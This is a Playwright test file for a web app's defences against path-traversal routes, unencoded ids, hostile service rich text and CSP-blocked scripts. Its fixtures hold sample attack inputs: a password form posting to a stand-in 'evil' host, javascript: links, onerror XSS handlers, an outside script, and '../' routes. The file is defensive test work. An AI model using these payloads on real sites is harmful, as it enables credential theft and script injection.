/**
 * What outside input cannot do to the app: routes that climb out of the page folder, rich text from
 * the service that tries to cover the screen, send a form or move the app away, outside addresses,
 * item ids in routes, and scripts that the start page's Content-Security-Policy refuses.
 */
import { test, expect, type Page } from '@playwright/test';
import { openApp, currentId, go, serveFixtures } from './support/app';
import { openIn, wechatBrowser } from './support/devices';

/**
 * Plain strings copied out of the event, because the event object itself cannot be handed from the
 * page to the test.
 */
interface Violation { directive: string; blocked: string }
/**
 * The number in __ran is written by nothing but the hostile snippets in these tests, each with its
 * own value, so a failing check tells which of them ran.
 */
type Win = Window & { __ran?: number; __csp?: Violation[] };

/** Keeps every policy violation the page reports, from the first script on. */
async function watchPolicy(page: Page): Promise<void> {
  // Runs before the page's own scripts at every load, which catches violations during start-up
  // too. It must be registered before the app is opened, and a reload starts a new list.
  await page.addInitScript(() => {
    const w = window as Win;
    w.__csp = [];
    document.addEventListener('securitypolicyviolation', (e) => w.__csp!.push({ directive: e.effectiveDirective, blocked: e.blockedURI }));
  });
}
/**
 * An empty list also comes back where nothing was watching, so it proves something only after
 * watchPolicy.
 */
const violations = (page: Page): Promise<Violation[]> => page.evaluate(() => (window as Win).__csp ?? []);
const ran = (page: Page): Promise<number | undefined> => page.evaluate(() => (window as Win).__ran);

/** Paths the page asked for, relative to the service. */
function requested(page: Page): string[] {
  // Filled from the moment of the call onwards; earlier requests are not in it. Queries are cut
  // off, so one file counts as the same path whatever parameters it carries.
  const paths: string[] = [];
  page.on('request', (r) => paths.push(new URL(r.url()).pathname));
  return paths;
}

test.describe('routes stay inside the page folder', () => {
  const climbing = ['../page/index', '../devices/harness', '%2e%2e/page/index', '..\\page\\index', '/page/index', 'index', 'home/', '/index'];

  for (const route of climbing) {
    test(`"${route}" shows the error page and fetches nothing for it`, async ({ page }) => {
      await openApp(page, '/page/index.html#home/index');
      await expect.poll(() => currentId(page)).toBe('home_index');
      const paths = requested(page);
      await go(page, route);
      await expect.poll(() => currentId(page)).toBe('error');
      await expect(page.locator('#error')).toContainText('您访问的页面找不到!');
      await page.waitForTimeout(500);
      expect(await page.locator('body > .kv-page').count()).toBe(2);
      expect(paths.filter((p) => /\/page\/index\.html$|\/devices\/|\/shell\/(startup|cleanup)\.js$/.test(p))).toEqual([]);
    });
  }

  test('a climbing first route starts the app once: one container, one start-up', async ({ page }) => {
    const paths = requested(page);
    await openApp(page, '/page/index.html#../page/index');
    await expect.poll(() => currentId(page)).toBe('error');
    await page.waitForTimeout(1500);
    expect(await page.locator('body > .kv-page').count()).toBe(1);
    expect(paths.filter((p) => p.endsWith('/shell/startup.js'))).toHaveLength(1);
    expect(paths.filter((p) => p.endsWith('/page/index.html'))).toHaveLength(1);
    // the address keeps what was asked for, and a real route still works
    expect(new URL(page.url()).hash).toBe('#../page/index');
    await go(page, 'home/index');
    await expect.poll(() => currentId(page)).toBe('home_index');
  });

  test('the image viewer suffix and "&" parameters still lead to the page', async ({ page }) => {
    await openApp(page, '/page/index.html#home/index');
    await go(page, 'study/study?id=3&gid=1&pid=2');
    await expect.poll(() => currentId(page)).toBe('study_study');
  });
});

test.describe('item ids from the service go into routes encoded', () => {
  // Put into a route unencoded, this id would end at the question mark or the ampersand and bring
  // in parameters of its own. Encoded it becomes 7%3FpersonalId%3D2%26gid%3D1, one single value.
  const id = '7?personalId=2&gid=1';

  test('an activity on the home screen', async ({ page }) => {
    await page.route('**/api/family/index', (route) => route.fulfill({
      json: { code: 0, data: { activitys: [{ activity_id: id, activity_name: '亲子活动' }], growthWorldList: [] } },
    }));
    await openApp(page, '/page/index.html#home/index');
    await page.locator('#home_index .index_activity_item').click();
    await expect.poll(() => new URL(page.url()).hash).toBe('#home/activity_details?id=' + encodeURIComponent(id));
    // The read side has to undo the encoding: id comes back whole, and personalId is null because
    // it was never a parameter of the route.
    expect(await page.evaluate(() => [window.kivora!.util.getParam('id'), window.kivora!.util.getParam('personalId')])).toEqual([id, null]);
  });

  test('a lesson of the course catalogue', async ({ page }) => {
    await page.route('**/api/learn/queryLearnList', (route) => route.fulfill({
      json: { code: 0, data: { page: { nextPage: false }, learnList: [{ learn_id: id, title: '好习惯' }] } },
    }));
    await openApp(page, '/page/index.html#study/study');
    await page.locator('#study_study .study_btn.study_listen').click();
    await expect.poll(() => new URL(page.url()).hash).toBe('#study/listen?id=' + encodeURIComponent(id));
  });
});

test.describe('rich text from the service', () => {
  const HOSTILE = [
    '<h3>帮助</h3><p>正文</p><ul><li>列表项</li></ul><table><tr><td>表格</td></tr></table>',
    '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:#000">盖住</div>',
    '<p class="kv-mask">遮罩</p><p id="home_index">冒名</p>',
    '<style>body { display: none }</style>',
    '<form action="https://evil.kivora.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
    '<p><a href="https://evil.kivora.example/away">外部链接</a> <a href="javascript:window.__ran=1">脚本</a>',
    ' <a href="#member/protocol">协议</a> <a href="#../page/index">越界</a> <a href="tel:4008205200">热线</a></p>',
    '<p><img src="/nothing.png" onerror="window.__ran=1" alt="坏图"></p>',
  ].join('');

  async function openHelp(page: Page, setting: 'browser' | 'android'): Promise<void> {
    await page.route('**/api/user/querySystemSet', (route) => route.fulfill({ json: { code: 0, data: { help_center: HOSTILE } } }));
    // for the app and for any window it opens
    await page.context().route('https://evil.kivora.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>外站</title>' }));
    await openIn(page, setting, '/page/index.html#member/help');
    await expect.poll(() => currentId(page)).toBe('member_help');
    await expect(page.locator('#member_help .help_text')).toContainText('正文');
  }

  test('keeps text, headings, lists, tables and links; drops style, forms, fields, classes and ids', async ({ page }) => {
    await openHelp(page, 'browser');
    const box = page.locator('#member_help .help_text');
    for (const part of ['h3', 'ul li', 'table td', 'a']) await expect(box.locator(part).first()).toBeVisible();
    await expect(box.locator('form, input, button, style, [style], [class], [id]')).toHaveCount(0);
    await expect(box).toContainText('盖住');
    // nothing of it lies over the app: the header is still what a tap in its middle finds
    expect(await page.evaluate(() => document.elementFromPoint(187, 22)?.closest('.kv-head-bar') != null)).toBe(true);
    expect(await box.evaluate((el) => Array.from(el.querySelectorAll('*')).filter((n) => ['fixed', 'absolute'].includes(getComputedStyle(n).position)).length)).toBe(0);
    await expect(page.locator('body')).toBeVisible();
    await expect(box.locator('a', { hasText: '脚本' })).not.toHaveAttribute('href', /.*/);
    await expect(box.locator('a', { hasText: '越界' })).not.toHaveAttribute('href', /.*/);
    await expect(box.locator('a', { hasText: '协议' })).toHaveAttribute('href', '#member/protocol');
    await expect(box.locator('a', { hasText: '热线' })).toHaveAttribute('href', 'tel:4008205200');
    await page.waitForTimeout(200);
    expect(await ran(page)).toBeUndefined();
  });

  test('an outside link opens a new window without a handle on the app; the app stays', async ({ page }) => {
    await openHelp(page, 'browser');
    const link = page.locator('#member_help .help_text a', { hasText: '外部链接' });
    await expect(link).toHaveAttribute('target', '_blank');
    await expect(link).toHaveAttribute('rel', /noopener/);
    const before = page.url();
    const [popup] = await Promise.all([page.waitForEvent('popup'), link.click()]);
    await expect(popup).toHaveURL('https://evil.kivora.example/away');
    expect(await popup.evaluate(() => window.opener)).toBeNull();
    expect(page.url()).toBe(before);
    await expect.poll(() => currentId(page)).toBe('member_help');
  });

  test("in the native shell an outside link opens in the shell's browser", async ({ page }) => {
    await openHelp(page, 'android');
    const popups: string[] = [];
    page.on('popup', (p) => popups.push(p.url()));
    const before = page.url();
    await page.locator('#member_help .help_text a', { hasText: '外部链接' }).click();
    await expect.poll(() => page.evaluate(() => (window as unknown as { kivoraDevice: { log: { kind: string; detail?: unknown }[] } })
      .kivoraDevice.log.filter((r) => r.kind === 'openBrowser').map((r) => r.detail))).toEqual([{ url: 'https://evil.kivora.example/away' }]);
    expect(page.url()).toBe(before);
    expect(popups).toEqual([]);
  });
});

test.describe('Content-Security-Policy', () => {
  test.beforeEach(async ({ page }) => {
    await watchPolicy(page);
  });

  test('the start page carries a policy without inline or eval scripts, also with a simulation in front', async ({ request }) => {
    for (const address of ['/page/index.html', '/page/index.html?kivoraDevice=android']) {
      const html = await (await request.get(address)).text();
      const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)">/.exec(html)?.[1] ?? '';
      // The blank after the name keeps script-src-elem and script-src-attr from matching. Without
      // a policy or the directive the text is empty, and the first check below fails.
      const script = policy.split(';').map((d) => d.trim()).find((d) => d.startsWith('script-src ')) ?? '';
      expect(script).toMatch(/^script-src 'self'/);
      expect(script).not.toMatch(/unsafe|\*|data:|https?:$/);
      expect(policy).toContain("object-src 'none'");
    }
  });

  test('an inline handler or an outside script in a page fragment does not run and is reported', async ({ page }) => {
    await serveFixtures(page, [{ name: 'inject' }]);
    // Registered after the fixtures, so this handler is asked first and replaces the fragment's
    // markup.
    await page.route(/\/page\/test\/inject\.html/, (route) => route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: '<title>注入</title><div id="inject_wrapper"><img src="/nothing.png" onerror="window.__ran=1" alt=""></div>'
        + '<script src="https://evil.kivora.example/x.js"></script><script src="test/js/inject.js"></script>',
    }));
    await page.route('https://evil.kivora.example/**', (route) => route.fulfill({ contentType: 'text/javascript', body: 'window.__ran = 2;' }));
    await openApp(page, '/page/index.html#test/inject');
    await expect.poll(() => currentId(page)).toBe('test_inject');
    // markup put in by any other way meets the same policy
    await page.evaluate(() => document.body.insertAdjacentHTML('beforeend', '<img src="/nothing2.png" onerror="window.__ran=3" alt="">'));
    // The reports can arrive in any order, hence the sorting. The two attribute entries are the
    // image handlers, one in the fragment and one inserted afterwards; the element entry is the
    // outside script.
    await expect.poll(async () => (await violations(page)).map((v) => v.directive).sort()).toEqual(['script-src-attr', 'script-src-attr', 'script-src-elem']);
    expect((await violations(page)).find((v) => v.directive === 'script-src-elem')?.blocked).toBe('https://evil.kivora.example/x.js');
    expect(await ran(page)).toBeUndefined();
  });

  test('the app itself meets its policy in a plain browser', async ({ page }) => {
    await openApp(page, '/page/index.html#home/index');
    await expect(page.locator('#home_index .index_activity_item').first()).toBeVisible();
    // Walks through several screens because each brings in its own markup and scripts, which all
    // have to fit the policy. A page's id is its route with the slash turned into an underscore.
    for (const route of ['study/study', 'member/help', 'member/login']) {
      await go(page, route);
      await expect.poll(() => currentId(page)).toBe(route.replace('/', '_'));
    }
    await page.waitForTimeout(500);
    expect(await violations(page)).toEqual([]);
  });

  test('the app itself meets its policy in the native shell', async ({ page }) => {
    const device = await openIn(page, 'android', '/page/index.html#home/index');
    await expect(page.locator('#home_index .index_activity_item').first()).toBeVisible();
    // Clicking a notification whose content is an outside address opens the layer that offers the
    // browser, so that this layer is covered by the policy check too.
    await device.push({ content: 'https://news.kivora.example/a' }, 'click');
    await expect(device.layer).toContainText('在浏览器中打开');
    await go(page, 'study/study');
    await expect.poll(() => currentId(page)).toBe('study_study');
    await page.waitForTimeout(500);
    expect(await violations(page)).toEqual([]);
  });

  test.describe('inside WeChat', () => {
    test.use(wechatBrowser);

    test('the app itself meets its policy: the SDK and the script-wrapped endpoints load', async ({ page }) => {
      const device = await openIn(page, 'wechat', '/page/index.html#home/index');
      // The SDK loads on its own time, so its readiness is polled; without it the empty list at
      // the end would say nothing about the SDK.
      await expect.poll(() => device.wechat.sdkReady()).toBe(true);
      await go(page, 'study/study');
      await expect.poll(() => currentId(page)).toBe('study_study');
      await page.waitForTimeout(500);
      expect(await violations(page)).toEqual([]);
    });
  });
});
